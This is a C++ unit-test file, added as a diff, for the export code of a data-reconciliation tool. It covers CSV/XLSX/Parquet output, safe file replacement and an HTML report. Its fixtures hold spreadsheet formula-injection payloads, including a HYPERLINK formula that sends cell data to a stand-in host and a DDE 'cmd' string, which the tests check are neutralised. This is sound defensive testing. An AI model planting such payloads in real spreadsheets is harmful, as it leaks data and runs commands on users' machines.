@@ -1,0 +1,663 @@
+#include "export.h"
+
+#include <gtest/gtest.h>
+#include <libxml/parser.h>
+#include <libxml/tree.h>
+#include <stdlib.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <cstdio>
+#include <fstream>
+#include <map>
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "errors.h"
+#include "i18n.h"
+
+namespace quorvel::exporter {
+namespace {
+
+namespace fs = std::filesystem;
+
+class TempDir {
+  public:
+    TempDir() {
+        std::string pattern = (fs::temp_directory_path() / "export-test-XXXXXX").string();
+        path_ = ::mkdtemp(pattern.data());
+    }
+    ~TempDir() {
+        std::error_code ec;
+        fs::permissions(path_, fs::perms::owner_all, ec);
+        fs::remove_all(path_, ec);
+    }
+    const fs::path& path() const { return path_; }
+
+  private:
+    fs::path path_;
+};
+
+std::string read_file(const fs::path& path) {
+    std::ifstream in(path, std::ios::binary);
+    std::ostringstream out;
+    out << in.rdbuf();
+    return out.str();
+}
+
+void put_file(const fs::path& path, const std::string& text) {
+    std::ofstream(path, std::ios::binary) << text;
+}
+
+// Every entry of a folder with its content, to show that a failed export changed nothing.
+std::map<std::string, std::string> snapshot(const fs::path& dir) {
+    std::map<std::string, std::string> out;
+    for (const auto& entry : fs::directory_iterator(dir))
+        out[entry.path().filename().string()] =
+            entry.is_regular_file() ? read_file(entry.path()) : "<folder>";
+    return out;
+}
+
+bool has_staging_folder(const fs::path& dir) {
+    for (const auto& entry : fs::directory_iterator(dir))
+        if (entry.path().filename().string().starts_with(".quorvel-")) return true;
+    return false;
+}
+
+// The first output line of a command.
+std::string run_output(const std::string& command) {
+    std::string out;
+    FILE* pipe = ::popen(command.c_str(), "r");
+    if (!pipe) return out;
+    char buffer[4096];
+    size_t n;
+    while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, n);
+    ::pclose(pipe);
+    return out;
+}
+
+// A small reconciliation's piles: risky texts, amounts, dates and a "=" header.
+class Export : public testing::Test {
+  protected:
+    void SetUp() override {
+        con_.exec(
+            "CREATE TABLE t_matched AS SELECT * FROM (VALUES "
+            "('key', 100, 1::BIGINT, 1::BIGINT, 'A1', '=HYPERLINK(\"http://x.test/?\"&A1,\"y\")', "
+            "10.5::DECIMAL(18,4), DATE '2024-01-31'), "
+            "('key', 100, 2, 2, 'A2', '-12.50', -12.5, NULL), "
+            "('key', 100, 3, 3, 'A3', '-2+3+cmd|'' /C calc''!A0', 0, DATE '2024-02-01'), "
+            "('key', 100, 4, 4, 'Zahlungsempfänger', '+SUM(1)', NULL, NULL)) "
+            "v(\"Matched by\", \"Match score\", \"Left row\", \"Right row\", \"Left: id\", \"=x\", "
+            "\"Left: Amount\", \"Left: Date\")");
+        con_.exec(
+            "CREATE TABLE t_different AS SELECT 'Amount differs' AS \"What differs\", 'key' AS "
+            "\"Matched by\", i AS \"Left row\", 'D' || i AS \"Left: id\", "
+            "CAST(i * 1.25 AS DECIMAL(18,4)) AS \"Difference (Amount)\" FROM range(1, 31) r(i)");
+        con_.exec(
+            "CREATE TABLE t_similar AS SELECT '' AS \"What else differs\", 'name' AS \"Matched "
+            "by\", 7::BIGINT AS \"Left row\", 'ACME' AS \"Left: name\"");
+        con_.exec(
+            "CREATE TABLE t_left AS SELECT 5::BIGINT AS \"Row\", 'L5' AS id, '<b>&''x' AS memo");
+        con_.exec("CREATE TABLE t_right AS SELECT 9::BIGINT AS \"Row\", 'R9' AS ref");
+        for (const char* t : {"matched", "different", "similar", "left", "right"})
+            con_.exec(std::string("CREATE VIEW v_") + t + " AS SELECT * FROM t_" + t);
+    }
+
+    void TearDown() override { detail::set_deadline_hook({}); }
+
+    Results results(bool name_pair = false, bool bridge = true) {
+        Results r;
+        r.con = &con_;
+        r.recipe_name = "Payouts <March>";
+        r.recipe = {{"name", r.recipe_name}, {"left_label", "Left"}, {"right_label", "Right"}};
+        r.left = {"Left", "payouts.csv", false};
+        r.right = {"Zahlungsempfänger", "bank.csv", false};
+        r.summary = {{"left_rows", 35},
+                     {"right_rows", 36},
+                     {"matched", 4},
+                     {"different", 30},
+                     {"similar_names", name_pair ? 1 : 0},
+                     {"left_only", 1},
+                     {"right_only", 1},
+                     {"matched_by_name", name_pair ? 1 : 0},
+                     {"left_label", "Left"},
+                     {"right_label", "Zahlungsempfänger"}};
+        if (bridge) {
+            r.summary["bridge"] = {{"column", "Amount vs Net"},
+                                   {"left_column", "Amount"},
+                                   {"right_column", "Net"},
+                                   {"left_total", "1250.5000"},
+                                   {"right_total", "1000.2500"},
+                                   {"differences_on_matched", "200.2500"},
+                                   {"left_only_total", "100.0000"},
+                                   {"right_only_total", "50.0000"},
+                                   {"check", "0.0000"}};
+        }
+        r.tables["matched"] = "v_matched";
+        r.tables["different"] = "v_different";
+        r.tables["left_only"] = "v_left";
+        r.tables["right_only"] = "v_right";
+        if (name_pair) r.tables["similar_names"] = "v_similar";
+        r.review = [] {
+            return Json{
+                {"version", 1},
+                {"verdict", "Zahlungsempfänger is 250.25 lower than Left in total."},
+                {"currency", nullptr},
+                {"gap", "250.25"},
+                {"findings",
+                 Json::array({{{"id", "different"},
+                               {"kind", "pile"},
+                               {"pile", "different"},
+                               {"rows", 30},
+                               {"amount", "200.25"},
+                               {"title", "30 rows are in both files, but the values differ"},
+                               {"patterns", Json::array({{{"id", "constant_difference"},
+                                                          {"text", "Looks like a fee."},
+                                                          {"hint", "Allow 0.35."}}})}},
+                              {{"id", "left_only"},
+                               {"kind", "pile"},
+                               {"pile", "left_only"},
+                               {"rows", 1},
+                               {"amount", "100.00"},
+                               {"title", "1 row in Left has no match"},
+                               {"patterns", Json::array()}}})},
+                {"notes", Json::array({{{"id", "split_left"},
+                                        {"text", "3 IDs are split."},
+                                        {"hint", "Add them up next time."}}})},
+                {"remainder", nullptr}};
+        };
+        return r;
+    }
+
+    Database db_;
+    Connection con_{db_};
+    TempDir tmp_;
+    fs::path out_ = tmp_.path() / "results";
+};
+
+TEST_F(Export, CsvResultsReadBackWithTheMarkAndNeutralisedFormulas) {
+    Results r = results();
+    Written written = write_results(r, out_);
+    std::vector<std::string> keys;
+    for (const auto& [key, path] : written) keys.push_back(key);
+    EXPECT_EQ(keys, (std::vector<std::string>{"matched", "different", "left_only", "right_only",
+                                              "summary", "review", "report"}));
+    const fs::path matched = out_ / "matched.csv";
+    EXPECT_EQ(written["matched"], matched);
+    EXPECT_EQ(read_file(matched).substr(0, 3), "\xEF\xBB\xBF");
+
+    Result back = con_.query("SELECT * FROM read_csv(" + lit(matched.string()) +
+                             ", all_varchar = true, header = true) ORDER BY \"Left row\"");
+    ASSERT_EQ(back.row_count(), 4u);
+    ASSERT_EQ(back.column_count(), 8u);
+    // The mark is not part of the first header: DuckDB skips it like a spreadsheet does.
+    EXPECT_EQ(back.column_name(0), "Matched by");
+    EXPECT_EQ(back.column_name(5), "'=x");
+    EXPECT_EQ(back.text(5, 0), "'=HYPERLINK(\"http://x.test/?\"&A1,\"y\")");
+    EXPECT_EQ(back.text(5, 1), "-12.50");
+    EXPECT_EQ(back.text(5, 2), "'-2+3+cmd|' /C calc'!A0");
+    EXPECT_EQ(back.text(5, 3), "'+SUM(1)");
+    EXPECT_EQ(back.text(6, 0), "10.5000");
+    EXPECT_EQ(back.text(6, 1), "-12.5000");
+    EXPECT_EQ(back.text(7, 0), "2024-01-31");
+    EXPECT_FALSE(back.text(7, 1).has_value());
+    EXPECT_EQ(back.text(4, 3), "Zahlungsempfänger");
+    for (const auto& entry : fs::directory_iterator(out_))
+        EXPECT_FALSE(entry.path().filename().string().ends_with(".part")) << entry.path();
+    EXPECT_FALSE(has_staging_folder(out_));
+}
+
+TEST_F(Export, CsvWithoutTheMarkStartsWithTheFirstHeader) {
+    Results r = results();
+    write_results(r, out_, "csv", std::nullopt, false);
+    EXPECT_TRUE(read_file(out_ / "matched.csv").starts_with("Matched by,"));
+    EXPECT_TRUE(read_file(out_ / "left_only.csv").starts_with("Row,id,memo\n"));
+}
+
+TEST_F(Export, ParquetKeepsTheColumnTypes) {
+    Results r = results();
+    write_results(r, out_, "parquet");
+    Result types = con_.query("DESCRIBE SELECT * FROM read_parquet(" +
+                              lit((out_ / "matched.parquet").string()) + ")");
+    std::map<std::string, std::string> by_name;
+    for (idx_t i = 0; i < types.row_count(); ++i) by_name[*types.text(0, i)] = *types.text(1, i);
+    EXPECT_EQ(by_name["Left: Amount"], "DECIMAL(18,4)");
+    EXPECT_EQ(by_name["Left: Date"], "DATE");
+    EXPECT_EQ(by_name["Left row"], "BIGINT");
+    // Parquet is not opened by spreadsheets, so values and headers are kept as they are.
+    EXPECT_EQ(by_name.count("=x"), 1u);
+    EXPECT_EQ(con_.scalar("SELECT \"=x\" FROM read_parquet(" +
+                          lit((out_ / "matched.parquet").string()) + ") WHERE \"Left row\" = 4"),
+              "+SUM(1)");
+    EXPECT_FALSE(fs::exists(out_ / "matched.csv"));
+}
+
+// openpyxl reads the sheet independently: each cell's value and its type.
+const char* XLSX_DUMP = R"py(
+import json, sys, openpyxl
+ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
+print(json.dumps([[[c.value, c.data_type] for c in row] for row in ws.iter_rows()], default=str))
+)py";
+
+Json read_xlsx(const TempDir& tmp, const fs::path& xlsx) {
+    const fs::path script = tmp.path() / "dump.py";
+    put_file(script, XLSX_DUMP);
+    std::string out = run_output("/usr/bin/python3 " + script.string() + " " + xlsx.string());
+    return Json::parse(out);
+}
+
+TEST_F(Export, XlsxHoldsRiskyTextsAsStringCellsAndNumbersAsNumbers) {
+    Results r = results();
+    write_results(r, out_, "xlsx");
+    Json sheet = read_xlsx(tmp_, out_ / "matched.xlsx");
+    ASSERT_EQ(sheet.size(), 5u);
+    EXPECT_EQ(sheet[0][5], Json::array({"=x", "s"}));
+    EXPECT_EQ(sheet[1][5], Json::array({"=HYPERLINK(\"http://x.test/?\"&A1,\"y\")", "s"}));
+    EXPECT_EQ(sheet[2][5], Json::array({"-12.50", "s"}));
+    EXPECT_EQ(sheet[4][5], Json::array({"+SUM(1)", "s"}));
+    EXPECT_EQ(sheet[1][6], Json::array({10.5, "n"}));
+    EXPECT_EQ(sheet[2][6], Json::array({-12.5, "n"}));
+    EXPECT_EQ(sheet[1][2], Json::array({1, "n"}));
+    EXPECT_EQ(sheet[1][7], Json::array({"2024-01-31 00:00:00", "d"}));
+    EXPECT_EQ(sheet[2][7][0], nullptr);
+    EXPECT_EQ(sheet[4][4], Json::array({"Zahlungsempfänger", "s"}));
+    Json summary = Json::parse(read_file(out_ / "summary.json"));
+    EXPECT_EQ(summary["files"]["matched"], "matched.xlsx");
+    EXPECT_EQ(summary["warnings"], Json::array());
+}
+
+TEST_F(Export, XlsxCutsOverlongCellsDropsControlCharactersAndSaysSo) {
+    con_.exec(
+        "CREATE OR REPLACE VIEW v_right AS SELECT 9::BIGINT AS \"Row\", repeat('é', 40000) "
+        "AS long_text, 'a' || chr(1) || 'b' || chr(11) || 'c' || chr(9) || 'd' AS ctl "
+        "UNION ALL SELECT 10, repeat('x', 32767), NULL");
+    Results r = results();
+    r.summary["right_only"] = 2;
+    write_results(r, out_, "xlsx");
+    Json sheet = read_xlsx(tmp_, out_ / "right_only.xlsx");
+    ASSERT_EQ(sheet.size(), 3u);
+    std::string cut;
+    for (int i = 0; i < 32767; ++i) cut += "é";
+    EXPECT_EQ(sheet[1][1][0].get<std::string>(), cut);
+    EXPECT_EQ(sheet[2][1][0].get<std::string>().size(), 32767u);
+    EXPECT_EQ(sheet[1][2][0], "abc\td");
+    ASSERT_EQ(r.warnings.size(), 1u);
+    EXPECT_EQ(r.warnings[0],
+              "1 cell(s) in 'right_only' were longer than Excel allows (32,767 characters) and "
+              "were cut; the CSV or Parquet format keeps them whole.");
+    Json summary = Json::parse(read_file(out_ / "summary.json"));
+    EXPECT_EQ(summary["warnings"], Json::array({r.warnings[0]}));
+    EXPECT_NE(read_file(out_ / "report.html").find("were cut"), std::string::npos);
+}
+
+TEST_F(Export, APileTooLongForExcelIsWrittenAsCsv) {
+    // The decision follows the pile's count in the summary.
+    const struct {
+        int64_t rows;
+        const char* file;
+        bool warned;
+    } cases[] = {{1048575, "different.xlsx", false}, {1048576, "different.csv", true}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.rows);
+        TempDir dir;
+        Results r = results();
+        r.summary["different"] = c.rows;
+        Written written = write_results(r, dir.path(), "xlsx");
+        EXPECT_EQ(written["different"], dir.path() / c.file);
+        EXPECT_TRUE(fs::exists(dir.path() / c.file));
+        EXPECT_EQ(written["matched"], dir.path() / "matched.xlsx");
+        if (c.warned) {
+            ASSERT_EQ(r.warnings.size(), 1u);
+            EXPECT_EQ(r.warnings[0],
+                      "'different' has 1,048,576 rows — too many for Excel, written as CSV "
+                      "instead.");
+            EXPECT_EQ(read_file(dir.path() / c.file).substr(0, 3), "\xEF\xBB\xBF");
+        } else {
+            EXPECT_TRUE(r.warnings.empty());
+        }
+    }
+}
+
+TEST_F(Export, SummaryJsonHasItsKeysInOrderAndEscapesNonAscii) {
+    Results r = results(true);
+    r.warnings = {"Spalte „Betrag“ ist leer"};
+    const fs::path left = tmp_.path() / "in" / "payouts.csv";
+    fs::create_directories(left.parent_path());
+    put_file(left, "id\n1\n");
+    fs::path cwd = fs::current_path();
+    fs::current_path(tmp_.path());
+    write_results(r, out_, "csv", Inputs{fs::path("in/payouts.csv"), tmp_.path() / "bank.csv"});
+    fs::current_path(cwd);
+
+    const std::string text = read_file(out_ / "summary.json");
+    EXPECT_NE(text.find("\"right_label\": \"Zahlungsempf\\u00e4nger\""), std::string::npos);
+    for (unsigned char c : text) ASSERT_LT(c, 0x80) << "summary.json holds a non-ASCII byte";
+    EXPECT_NE(text.find("\n  \"recipe\": {"), std::string::npos) << "two-space indentation";
+    Json doc = Json::parse(text);
+    std::vector<std::string> keys;
+    for (const auto& [key, value] : doc.items()) keys.push_back(key);
+    EXPECT_EQ(keys, (std::vector<std::string>{"recipe", "summary", "warnings", "files", "inputs"}));
+    EXPECT_EQ(doc["summary"]["bridge"]["left_total"], "1250.5000");
+    EXPECT_EQ(doc["warnings"], Json::array({"Spalte „Betrag“ ist leer"}));
+    EXPECT_EQ(doc["files"].dump(),
+              R"({"matched":"matched.csv","different":"different.csv","left_only":"left_only.csv",)"
+              R"("right_only":"right_only.csv","similar_names":"similar_names.csv",)"
+              R"("summary":"summary.json","review":"review.json"})");
+    EXPECT_EQ(doc["inputs"]["left"], (tmp_.path() / "in/payouts.csv").string());
+    EXPECT_EQ(doc["inputs"]["right"], (tmp_.path() / "bank.csv").string());
+
+    const std::string review = read_file(out_ / "review.json");
+    EXPECT_NE(review.find("\"verdict\": \"Zahlungsempfänger is"), std::string::npos);
+    EXPECT_EQ(Json::parse(review)["findings"][0]["amount"], "200.25");
+}
+
+TEST_F(Export, WithoutInputsTheSummaryHasNoInputsKey) {
+    Results r = results();
+    write_results(r, out_);
+    EXPECT_FALSE(Json::parse(read_file(out_ / "summary.json")).contains("inputs"));
+}
+
+TEST_F(Export, FilesAnEarlierRunListedAndThisOneDoesNotWriteAreRemoved) {
+    Results first = results(true);
+    write_results(first, out_, "xlsx");
+    put_file(out_ / "notes.txt", "mine");
+    put_file(out_ / "different.csv", "a file the engine never listed");
+    ASSERT_TRUE(fs::exists(out_ / "similar_names.xlsx"));
+
+    Results second = results(false);
+    write_results(second, out_, "csv");
+    EXPECT_FALSE(fs::exists(out_ / "similar_names.xlsx"));
+    EXPECT_FALSE(fs::exists(out_ / "similar_names.csv"));
+    EXPECT_FALSE(fs::exists(out_ / "matched.xlsx"));
+    EXPECT_TRUE(fs::exists(out_ / "matched.csv"));
+    EXPECT_EQ(read_file(out_ / "notes.txt"), "mine");
+    EXPECT_NE(read_file(out_ / "different.csv"), "a file the engine never listed");
+}
+
+TEST_F(Export, AnEarlierSummaryNamesOnlyResultFilesThatMayBeRemoved) {
+    fs::create_directories(out_);
+    put_file(out_ / "keep.txt", "mine");
+    put_file(out_ / "matched.parquet", "old");
+    put_file(
+        out_ / "summary.json",
+        R"({"files": {"a": "keep.txt", "b": "../outside.txt", "c": 3, "d": "matched.parquet"}})");
+    put_file(tmp_.path() / "outside.txt", "mine too");
+    Results r = results();
+    write_results(r, out_);
+    EXPECT_TRUE(fs::exists(out_ / "keep.txt"));
+    EXPECT_TRUE(fs::exists(tmp_.path() / "outside.txt"));
+    EXPECT_FALSE(fs::exists(out_ / "matched.parquet"));
+
+    // A summary that is not JSON names nothing.
+    put_file(out_ / "summary.json", "{not json");
+    put_file(out_ / "matched.parquet", "old");
+    Results again = results();
+    write_results(again, out_);
+    EXPECT_TRUE(fs::exists(out_ / "matched.parquet"));
+}
+
+TEST_F(Export, AnInputWithAResultsNameStopsBeforeAnythingIsWritten) {
+    fs::create_directories(out_);
+    const fs::path input = out_ / "matched.csv";
+    put_file(input, "id,amount\n1,2\n");
+    put_file(out_ / "summary.json", R"({"files": {"matched": "matched.csv"}})");
+    const auto before = snapshot(out_);
+    Results r = results();
+    try {
+        write_results(r, out_, "csv", Inputs{tmp_.path() / "other.csv", input});
+        FAIL() << "the guard let an input be overwritten";
+    } catch (const LoadError& e) {
+        EXPECT_STREQ(e.what(),
+                     "matched.csv is one of the files being reconciled, and a results file has "
+                     "the same name. Choose another results folder.");
+    }
+    EXPECT_EQ(snapshot(out_), before);
+
+    // The same file under another path (a hard link) is still the input.
+    const fs::path linked = tmp_.path() / "linked.csv";
+    fs::create_hard_link(input, linked);
+    EXPECT_THROW(write_results(r, out_, "xlsx", Inputs{linked, tmp_.path() / "x.csv"}), LoadError);
+    EXPECT_EQ(snapshot(out_), before);
+}
+
+TEST_F(Export, AFolderThatCannotBeUsedFailsAndKeepsEarlierFiles) {
+    put_file(tmp_.path() / "file", "not a folder");
+    Results r = results();
+    EXPECT_THROW(write_results(r, tmp_.path() / "file"), FileSystemError);
+    EXPECT_EQ(read_file(tmp_.path() / "file"), "not a folder");
+    EXPECT_THROW(write_results(r, tmp_.path() / "file" / "below"), FileSystemError);
+    EXPECT_THROW(write_results(r, "/proc/quorvel-results"), FileSystemError);
+
+    if (::geteuid() == 0) GTEST_SKIP() << "root writes into read-only folders";
+    write_results(r, out_);
+    const auto before = snapshot(out_);
+    fs::permissions(out_, fs::perms::owner_read | fs::perms::owner_exec);
+    Results again = results(true);
+    EXPECT_THROW(write_results(again, out_, "xlsx"), FileSystemError);
+    fs::permissions(out_, fs::perms::owner_all);
+    EXPECT_EQ(snapshot(out_), before);
+}
+
+TEST_F(Export, ADatabaseFailureHalfWayLeavesTheFolderAsItWas) {
+    Results first = results(true);
+    write_results(first, out_);
+    const auto before = snapshot(out_);
+    con_.exec("DROP TABLE t_right");  // the last pile's view no longer works
+    for (const char* fmt : {"csv", "xlsx", "parquet"}) {
+        SCOPED_TRACE(fmt);
+        Results r = results();
+        EXPECT_THROW(write_results(r, out_, fmt), DuckError);
+        EXPECT_EQ(snapshot(out_), before);
+    }
+}
+
+TEST_F(Export, ATimeLimitStopAtAnyCheckLeavesTheFolderExactlyAsBefore) {
+    // Enough rows that the XLSX writer checks the clock inside its loop.
+    con_.exec(
+        "CREATE OR REPLACE VIEW v_different AS SELECT 'x' AS \"What differs\", i AS "
+        "\"Left row\" FROM range(1500) r(i)");
+    for (const char* fmt : {"csv", "xlsx"}) {
+        SCOPED_TRACE(fmt);
+        int calls = 0;
+        detail::set_deadline_hook([&] { ++calls; });
+        {
+            TempDir scratch;
+            Results r = results();
+            write_results(r, scratch.path(), fmt);
+        }
+        ASSERT_GT(calls, 5);
+        const int total = calls;
+
+        Results earlier = results(true);
+        detail::set_deadline_hook({});
+        write_results(earlier, out_, "parquet");
+        put_file(out_ / "mine.txt", "mine");
+        const auto before = snapshot(out_);
+        for (int stop_at = 1; stop_at <= total; ++stop_at) {
+            SCOPED_TRACE(stop_at);
+            int seen = 0;
+            detail::set_deadline_hook([&] {
+                if (++seen == stop_at) throw LimitStop(LimitStop::Kind::time, 1, "time is up");
+            });
+            Results r = results();
+            EXPECT_THROW(write_results(r, out_, fmt), LimitStop);
+            EXPECT_EQ(snapshot(out_), before);
+        }
+        detail::set_deadline_hook({});
+        fs::remove_all(out_);
+    }
+}
+
+TEST_F(Export, AnUnknownFormatIsRefused) {
+    Results r = results();
+    EXPECT_THROW(write_results(r, out_, "ods"), std::invalid_argument);
+    EXPECT_FALSE(fs::exists(out_));
+}
+
+// ---- report.html ----
+
+// The page without its doctype, which XML does not know, parsed strictly as XML: every
+// element closed, every text escaped.
+struct Page {
+    explicit Page(const std::string& html) {
+        const std::string doctype = "<!doctype html>";
+        EXPECT_TRUE(html.starts_with(doctype));
+        const std::string body = html.substr(doctype.size());
+        doc = xmlReadMemory(body.data(), static_cast<int>(body.size()), "report.html", "UTF-8",
+                            XML_PARSE_NONET | XML_PARSE_NOERROR | XML_PARSE_NOWARNING);
+    }
+    ~Page() {
+        if (doc) xmlFreeDoc(doc);
+    }
+    Page(const Page&) = delete;
+    Page& operator=(const Page&) = delete;
+
+    // Every element, depth first.
+    std::vector<xmlNode*> elements() const {
+        std::vector<xmlNode*> out;
+        collect(xmlDocGetRootElement(doc), out);
+        return out;
+    }
+    static void collect(xmlNode* node, std::vector<xmlNode*>& out) {
+        for (; node; node = node->next) {
+            if (node->type != XML_ELEMENT_NODE) continue;
+            out.push_back(node);
+            collect(node->children, out);
+        }
+    }
+    static std::string attr(xmlNode* node, const char* name) {
+        xmlChar* value = xmlGetProp(node, reinterpret_cast<const xmlChar*>(name));
+        std::string out = value ? reinterpret_cast<const char*>(value) : "";
+        xmlFree(value);
+        return out;
+    }
+    static std::string text(xmlNode* node) {
+        xmlChar* value = xmlNodeGetContent(node);
+        std::string out = value ? reinterpret_cast<const char*>(value) : "";
+        xmlFree(value);
+        return out;
+    }
+    static std::string name(xmlNode* node) { return reinterpret_cast<const char*>(node->name); }
+    // The texts of the elements of this class.
+    std::vector<std::string> texts_of(const std::string& cls) const {
+        std::vector<std::string> out;
+        for (xmlNode* node : elements())
+            if (attr(node, "class") == cls) out.push_back(text(node));
+        return out;
+    }
+
+    xmlDoc* doc = nullptr;
+};
+
+TEST_F(Export, TheReportIsWellFormedRunsNoScriptAndCarriesItsPolicy) {
+    Results r = results(true);
+    write_results(r, out_);
+    Page page(read_file(out_ / "report.html"));
+    ASSERT_NE(page.doc, nullptr) << "report.html is not well-formed";
+    xmlNode* root = xmlDocGetRootElement(page.doc);
+    EXPECT_EQ(Page::name(root), "html");
+    EXPECT_EQ(Page::attr(root, "lang"), "en");
+    bool policy = false, charset = false;
+    for (xmlNode* node : page.elements()) {
+        const std::string tag = Page::name(node);
+        EXPECT_NE(tag, "script");
+        EXPECT_NE(tag, "link");
+        EXPECT_NE(tag, "img");
+        if (tag == "meta" && Page::attr(node, "http-equiv") == "Content-Security-Policy") {
+            policy = true;
+            EXPECT_EQ(Page::attr(node, "content"),
+                      "default-src 'none'; style-src 'unsafe-inline'; base-uri 'none'; "
+                      "form-action 'none'");
+        }
+        if (tag == "meta" && Page::attr(node, "charset") == "utf-8") charset = true;
+        for (xmlAttr* a = node->properties; a; a = a->next)
+            EXPECT_FALSE(std::string(reinterpret_cast<const char*>(a->name)).starts_with("on"));
+    }
+    EXPECT_TRUE(policy);
+    EXPECT_TRUE(charset);
+    // Values from the data arrive as text, never as markup.
+    EXPECT_EQ(page.texts_of("title"), std::vector<std::string>{"Payouts <March>"});
+    bool memo = false;
+    for (xmlNode* node : page.elements())
+        if (Page::name(node) == "td" && Page::text(node) == "<b>&'x") memo = true;
+    EXPECT_TRUE(memo);
+}
+
+TEST_F(Export, TheReportShowsEveryCardOfTheRun) {
+    Results r = results(true);
+    r.warnings = {"a warning"};
+    const Json review = r.review();
+    Page page(render_report(r, REPORT_SAMPLE, &review));
+    ASSERT_NE(page.doc, nullptr);
+    EXPECT_EQ(page.texts_of("verdict"),
+              std::vector<std::string>{"Zahlungsempfänger is 250.25 lower than Left in total."});
+    // The findings: a pile's tone by its kind, its amount, its patterns with their hint.
+    std::vector<std::string> tones;
+    for (xmlNode* node : page.elements())
+        if (Page::name(node) == "li" && Page::attr(node, "class").starts_with("f"))
+            tones.push_back(Page::attr(node, "class"));
+    EXPECT_EQ(tones, (std::vector<std::string>{"f warn", "f bad", "f"}));
+    EXPECT_EQ(page.texts_of("amt"), (std::vector<std::string>{"200.25", "100.00"}));
+    EXPECT_EQ(page.texts_of("muted")[1], "Allow 0.35.");
+    // The counts, each with its colour.
+    EXPECT_EQ(page.texts_of("n ok"), std::vector<std::string>{"4"});
+    EXPECT_EQ(page.texts_of("n warn"), (std::vector<std::string>{"30", "1"}));
+    EXPECT_EQ(page.texts_of("n bad"), (std::vector<std::string>{"1", "1"}));
+    const std::string html = render_report(r, REPORT_SAMPLE, &review);
+    EXPECT_NE(html.find("<b>Notes</b><ul><li>a warning</li></ul>"), std::string::npos);
+    // The bridge: the gap, and the right side's rows subtracted.
+    EXPECT_NE(html.find("<b>Why the totals differ</b>"), std::string::npos);
+    EXPECT_NE(html.find("(Amount vs Net)"), std::string::npos);
+    EXPECT_NE(html.find("<td><b>Gap</b></td><td class=\"num\"><b>250.25</b></td>"),
+              std::string::npos);
+    EXPECT_NE(html.find("<td>\u2026 from rows only in Zahlungsempfänger</td><td "
+                        "class=\"num\">\u221250.00</td>"),
+              std::string::npos);
+    // The piles, without matched; the long one cut to the sample.
+    EXPECT_EQ(html.find("Only in Left</b>"), html.rfind("Only in Left</b>"));
+    EXPECT_NE(html.find("<b>Paired by similar name, check each</b><div class=\"wrap\">"),
+              std::string::npos);
+    EXPECT_NE(html.find("Showing 25 of 30. Full list in the different file."), std::string::npos);
+    EXPECT_NE(html.find("<td class=\"num\">31.25</td>"), std::string::npos);
+    EXPECT_EQ(html.find("A1</td>"), std::string::npos) << "the matched pile is not shown";
+}
+
+TEST_F(Export, TheReportLeavesOutCardsThatHaveNothingToShow) {
+    Results r = results(false, false);
+    r.summary["different"] = 0;
+    Page page(render_report(r));
+    ASSERT_NE(page.doc, nullptr);
+    const std::string html = render_report(r);
+    EXPECT_EQ(html.find("Why the totals differ"), std::string::npos);
+    EXPECT_EQ(html.find("Notes"), std::string::npos);
+    EXPECT_EQ(html.find("card review"), std::string::npos);
+    EXPECT_EQ(html.find("Matched but different</b>"), std::string::npos);
+    EXPECT_EQ(page.texts_of("n warn"), (std::vector<std::string>{"0", "0"}));
+}
+
+TEST_F(Export, TheReportSpeaksTheActiveLanguageWhileResultFilesStayEnglish) {
+    i18n::LangOverride german(std::string("de"));
+    Results r = results();
+    r.left.summed = true;
+    con_.exec(
+        "CREATE OR REPLACE VIEW v_left AS SELECT 'K1' AS \"Left: key\", 2 AS \"Left: rows "
+        "combined\", 1234.5::DECIMAL(18,4) AS \"Left: Amount\"");
+    write_results(r, out_, "csv", std::nullopt, false);
+    EXPECT_TRUE(read_file(out_ / "different.csv").starts_with("What differs,Matched by,"));
+    const std::string html = read_file(out_ / "report.html");
+    Page page(html);
+    ASSERT_NE(page.doc, nullptr);
+    EXPECT_EQ(Page::attr(xmlDocGetRootElement(page.doc), "lang"), "de");
+    EXPECT_NE(html.find("<th>Abweichung</th><th>Zugeordnet über</th>"), std::string::npos);
+    EXPECT_NE(html.find("<th>Differenz (Amount)</th>"), std::string::npos);
+    EXPECT_NE(html.find("<td>Schlüssel</td>"), std::string::npos);
+    EXPECT_NE(html.find("<th>Left: Schlüssel</th><th>Left: zusammengefasste Zeilen</th>"),
+              std::string::npos);
+    EXPECT_NE(html.find("<td class=\"num\">1.234,50</td>"), std::string::npos);
+    EXPECT_NE(html.find("<td class=\"num\">\u221250,00</td>"), std::string::npos);
+    EXPECT_NE(html.find("(36 Zeilen)"), std::string::npos);
+}
+
+}  // namespace
+}  // namespace quorvel::exporter
